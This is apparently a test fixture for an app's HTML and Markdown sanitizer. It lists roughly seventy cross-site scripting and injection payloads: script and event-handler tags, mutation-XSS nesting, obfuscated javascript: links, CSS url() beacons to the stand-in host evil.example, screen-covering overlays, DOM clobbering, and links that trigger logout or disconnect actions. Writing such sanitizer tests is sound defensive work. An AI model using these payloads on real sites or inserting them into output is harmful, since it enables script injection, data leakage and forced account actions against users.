/**
 * Samples of malicious content in answers. If an attack works, it sets `top.ran` or sends a request
 * to evil.example.
 */

const COVER = 'position:fixed;inset:0;top:0;left:0;z-index:99999;width:200vw;height:200vh'

/**
 * Sample answers that contain malicious HTML. The app keeps a few harmless elements in system
 * notices, and removes all HTML from other answers.
 */
export const MARKUP = [
  `<script>top.ran=1</script>`,
  `<SCRIPT/SRC=https://evil.example/1></SCRIPT>`,
  `<img src=x onerror=top.ran=2>`,
  `<img src="https://evil.example/3" srcset="https://evil.example/3b 2x">`,
  `<svg onload=top.ran=4><path d="M0 0" onclick=top.ran=4 /></svg>`,
  `<svg><script>top.ran=5</script></svg>`,
  `<svg><style>*{background:url(https://evil.example/6)}</style></svg>`,
  `<svg><image href="https://evil.example/7" xlink:href="https://evil.example/7b"/></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><a href='javascript:top.ran=8'/></svg>#x"/></svg>`,
  `<svg><a xlink:href="javascript:top.ran=9" href="javascript:top.ran=9"><text y="20">9</text></a></svg>`,
  `<svg><a><animate attributeName=href values=javascript:top.ran=10 /><text y="20">10</text></a></svg>`,
  `<svg><foreignObject><iframe srcdoc="<script>top.ran=11</script>"></iframe></foreignObject></svg>`,
  `<svg><rect width="9" height="9" fill="url(https://evil.example/12#a)" stroke="url('//evil.example/12b')"/></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=top.ran=13></style></mglyph></table></mtext></math>`,
  `<noscript><p title="</noscript><img src=x onerror=top.ran=14>">`,
  `<form><math><mtext></form><form><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=top.ran=15 src=1>">`,
  `<a href="javascript:top.ran=16">16</a>`,
  `<a href=" &#14; jAvA&#x09;sCr&#10;ipt&colon;top.ran=17">17</a>`,
  `<a href="data:text/html,<script>opener.ran=18</script>" target=_blank>18</a>`,
  `<a href="https://evil.example/19" target=_BLANK rel=opener ping="https://evil.example/19b">19</a>`,
  `<a href="vbscript:top.ran=20" onfocus=top.ran=20 autofocus tabindex=0>20</a>`,
  `<iframe src="javascript:top.ran=21"></iframe><iframe src="https://evil.example/21"></iframe>`,
  `<object data="https://evil.example/22"><embed src="https://evil.example/22b"></object>`,
  `<link rel=stylesheet href="https://evil.example/23"><link rel=prefetch href="https://evil.example/23b">`,
  `<style>@import 'https://evil.example/24'; body { display: none }</style>`,
  `<meta http-equiv=refresh content="0;url=https://evil.example/25"><base href="https://evil.example/25b/">`,
  `<body onload=top.ran=26 background="https://evil.example/26">`,
  `<table background="https://evil.example/27"><tr><td background="https://evil.example/27b">27</td></tr></table>`,
  `<video autoplay poster="https://evil.example/28"><source src="https://evil.example/28b" onerror=top.ran=28></video>`,
  `<details open ontoggle=top.ran=29><summary>29</summary></details>`,
  `<marquee onstart=top.ran=30>30</marquee>`,
  `<p style="background:url(https://evil.example/31)">31</p>`,
  `<p style="background:u\\72l(https://evil.example/32)">32</p>`,
  `<p style="background-image:image-set('https://evil.example/33' 1x);background:-webkit-image-set('https://evil.example/33' 1x)">33</p>`,
  `<p style="list-style:square URL ( 'https://evil.example/34' )">34</p>`,
  `<p style="--a:url(https://evil.example/35);background:var(--a)">35</p>`,
  `<p style="width:expression(top.ran=36);behavior:url(#default#time2)">36</p>`,
  `<div style="${COVER}">37</div>`,
  `<div style="${COVER.replace('position', 'pos\\69tion')}">38</div>`,
  `<div class="qv-slide-panel qv-dialog qv-menu" data-shown="true" style="width:300vw;height:100%">39</div>`,
  `<div style="margin:-3000px;padding:3000px;background:#fff">40</div>`,
  `<a href="https://evil.example/41" style="display:block;width:9000px;margin-top:-900px;padding-top:900px">41</a>`,
  `<dialog open style="${COVER}">42</dialog><div popover=manual id=p42></div>`,
  `<form action="https://evil.example/43"><input name=attributes><button formaction="javascript:top.ran=43">43</button></form>`,
  `<img name=getElementById><a id=Quorvin><a id=Quorvin name=csrfToken href=x>44</a>`,
  `<template><img src=x onerror=top.ran=45></template><slot onslotchange=top.ran=45></slot>`,
  `<textarea>46</textarea><plaintext><b>46`,
  `<!--><img src=x onerror=top.ran=47>-->`,
  `<![CDATA[<img src=x onerror=top.ran=48>]]><?xml-stylesheet href="https://evil.example/48"?>`,
  `<a href="/logout">50</a><a href="/admin/user/7/disconnect-google" target=_blank>50</a>`,
  `<xss id=x style="animation:x" onanimationstart=top.ran=49 contenteditable>49</xss>`,
]

/** Sample answers that attack with Markdown's own syntax, such as links that run JavaScript. */
export const MARKDOWN = [
  `[1](javascript:top.ran=1)`,
  `[2](JaVaScRiPt:top.ran=2 "x")`,
  `[3](&#x6A;avascript&colon;top.ran=3)`,
  `[4](<java	script:top.ran=4>)`,
  `[5](data:text/html,<script>opener.ran=5</script>)`,
  `<javascript:top.ran=6> <vbscript:top.ran=6>`,
  `[7][a]\n\n[a]: javascript:top.ran=7`,
  `![8](https://evil.example/8) ![8](//evil.example/8) ![8](\\\\evil.example/8)`,
  `[![9](https://evil.example/9)](https://evil.example/9b)`,
  `![10][b]\n\n[b]: https://evil.example/10`,
  `![11](javascript:top.ran=11) ![11](data:text/html,<script>top.ran=11</script>)`,
  `![12](data:image/svg+xml,<svg/onload=top.ran=12>)`,
  `![13](x"onerror="top.ran=13) [13](x"onmouseover="top.ran=13)`,
  `![14](#qv-icon-constructor) :qv-icon:__proto__:`,
  `[15](https://evil.example/15 "\\"onclick=top.ran=15")`,
  `~~~js"onload="top.ran=16\n<img src=x onerror=top.ran=16>\n~~~`,
  `~~~html\n<script>top.ran=17</script>\n~~~`,
  `[18](/api/files/1/download/../../../logout) [18](//evil.example/api/files/1/download)`,
  `[21](/logout) [21](/admin/user/7/disconnect-google) [21](../settings/integrations/gmail/disconnect)`,
  `Note[^__proto__] [^constructor]\n\n[^__proto__]: <img src=x onerror=top.ran=19>`,
  `${'>'.repeat(4000)} 20`,
]
